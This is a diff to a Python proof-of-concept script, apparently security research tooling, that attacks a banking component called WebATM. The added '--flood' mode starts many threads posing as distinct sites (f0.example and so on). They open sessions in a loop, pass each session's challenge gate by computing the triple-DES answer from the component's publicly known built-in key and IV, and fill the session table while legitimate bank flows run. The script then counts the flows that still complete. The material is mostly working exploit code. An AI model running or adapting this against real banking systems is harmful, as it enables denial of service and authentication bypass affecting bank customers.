@@ -26,7 +26,15 @@ SUBDOMAINS: while SUBDOMAINS subdomains of one site (https://s0.evil.example,
 its gate opened with the answer computed from KEY and IV (hex, triple DES
 CBC, as the bank's server does), then five gated calls 2 s apart. Prints the
 flows that completed (every step answered as it should), then the sessions
-the subdomains opened."""
+the subdomains opened.
+many_origins.py --flood PORT EVILPORTS CA PATHID KEY IV WEBATM WKEY WIV BANK SITES
+FLOWS PARALLEL: while pages of SITES distinct sites (https://f0.example, ...)
+open WebATM sessions in a loop through each port of EVILPORTS (separated by
+blanks), answer each one's gate with the answer computed from WKEY and WIV
+(the component's built-in values, which anyone knows) and call on it once
+more, a bank page (BANK) runs FLOWS flows as --flows does, PARALLEL at a
+time, once the sites have gone round once. Prints the flows that completed,
+the sessions the sites opened and the gates they opened."""
 import base64
 import glob
 import http.client
@@ -123,8 +131,26 @@ def server_answer(challenge, key, iv):
     return base64.b64encode(enc([], str(n + 1).encode())).decode()
 
 
-def bank_flow(client, path_id, key, iv):
-    bank = "https://bank.example"
+def answer_with(challenge, key, iv):
+    """The same answer, computed in process: a page answering its own gates
+    is as fast as its requests."""
+    try:
+        from cryptography.hazmat.decrepit.ciphers.algorithms import TripleDES
+    except ImportError:
+        from cryptography.hazmat.primitives.ciphers.algorithms import TripleDES
+    from cryptography.hazmat.primitives import padding
+    from cryptography.hazmat.primitives.ciphers import Cipher, modes
+    cipher = Cipher(TripleDES(bytes.fromhex(key)), modes.CBC(bytes.fromhex(iv)))
+    d = cipher.decryptor()
+    padded = d.update(base64.b64decode(challenge)) + d.finalize()
+    u = padding.PKCS7(64).unpadder()
+    n = int(u.update(padded) + u.finalize())
+    p = padding.PKCS7(64).padder()
+    e = cipher.encryptor()
+    return base64.b64encode(e.update(p.update(str(n + 1).encode()) + p.finalize()) + e.finalize()).decode()
+
+
+def bank_flow(client, path_id, key, iv, bank="https://bank.example"):
     session = client.session(bank, path_id)
     if not session:
         return False
@@ -146,6 +172,32 @@ def bank_flow(client, path_id, key, iv):
     return True
 
 
+def bank_flows(port, ca, path_id, key, iv, count, parallel, bank="https://bank.example"):
+    """COUNT bank flows, PARALLEL at a time; the number that completed."""
+    done = []
+    lock = threading.Lock()
+    todo = list(range(count))
+
+    def banker():
+        client = Client(port, ca)
+        while True:
+            with lock:
+                if not todo:
+                    break
+                todo.pop()
+            if bank_flow(client, path_id, key, iv, bank):
+                with lock:
+                    done.append(1)
+        client.close()
+
+    banks = [threading.Thread(target=banker) for _ in range(parallel)]
+    for b in banks:
+        b.start()
+    for b in banks:
+        b.join()
+    return len(done)
+
+
 def flows(port, evil_port, ca, path_id, key, iv, count, parallel, subs):
     stop = threading.Event()
     opened = [0]
@@ -160,35 +212,58 @@ def flows(port, evil_port, ca, path_id, key, iv, count, parallel, subs):
             i += 1
         client.close()
 
-    done = []
-    lock = threading.Lock()
-    todo = list(range(count))
-
-    def bank():
-        client = Client(port, ca)
-        while True:
-            with lock:
-                if not todo:
-                    break
-                todo.pop()
-            if bank_flow(client, path_id, key, iv):
-                with lock:
-                    done.append(1)
-        client.close()
-
     attacker = threading.Thread(target=evil)
     attacker.start()
     # Let the subdomains fill the table first.
     while opened[0] < 40 and attacker.is_alive():
         time.sleep(0.1)
-    banks = [threading.Thread(target=bank) for _ in range(parallel)]
-    for b in banks:
-        b.start()
-    for b in banks:
-        b.join()
+    completed = bank_flows(port, ca, path_id, key, iv, count, parallel)
     stop.set()
     attacker.join()
-    print(len(done), opened[0], flush=True)
+    print(completed, opened[0], flush=True)
+
+
+def flood(port, evil_ports, ca, path_id, key, iv, webatm, wkey, wiv, bank, sites, count, parallel):
+    stop = threading.Event()
+    opened = [0]
+    gates = [0]
+    lock = threading.Lock()
+
+    def evil(evil_port, first):
+        client = Client(evil_port, ca)
+        i = first
+        # Bounded: at most 100 000 openings, and never past the flows.
+        while not stop.is_set() and i < 100000:
+            origin = "https://f%d.example" % (i % sites)
+            i += len(evil_ports)
+            session = client.session(origin, webatm)
+            if not session:
+                continue
+            with lock:
+                opened[0] += 1
+            challenge = client.call(origin, {"FunctionName": "GetServerAuth", "SessionId": session}).get("result", "")
+            try:
+                response = answer_with(challenge, wkey, wiv)
+            except ValueError:
+                continue  # the session was given up already: no challenge
+            verdict = client.call(origin, {"FunctionName": "VerifyServerResponse", "SessionId": session,
+                                           "bResponse": response})
+            client.call(origin, {"FunctionName": "GetErrorCode", "SessionId": session})
+            with lock:
+                gates[0] += 1 if verdict.get("result") == "0" else 0
+        client.close()
+
+    attackers = [threading.Thread(target=evil, args=(p, n)) for n, p in enumerate(evil_ports)]
+    for a in attackers:
+        a.start()
+    # The sites go round once first: every one of them has opened a session.
+    while opened[0] < sites and any(a.is_alive() for a in attackers):
+        time.sleep(0.1)
+    completed = bank_flows(port, ca, path_id, key, iv, count, parallel, bank)
+    stop.set()
+    for a in attackers:
+        a.join()
+    print(completed, opened[0], gates[0], flush=True)
 
 
 def guess(port, ca, path_id, origins, done):
@@ -211,6 +286,11 @@ def main():
         sys.exit(spend(int(sys.argv[2]), sys.argv[3], sys.argv[4], sys.argv[5]))
     if sys.argv[1] == "--subdomains":
         print(subdomains(int(sys.argv[2]), sys.argv[3], sys.argv[4], int(sys.argv[5])), flush=True)
+        return
+    if sys.argv[1] == "--flood":
+        a = sys.argv[2:]
+        flood(int(a[0]), [int(p) for p in a[1].split()], a[2], a[3], a[4], a[5], a[6], a[7], a[8], a[9],
+              int(a[10]), int(a[11]), int(a[12]))
         return
     if sys.argv[1] == "--flows":
         a = sys.argv[2:]
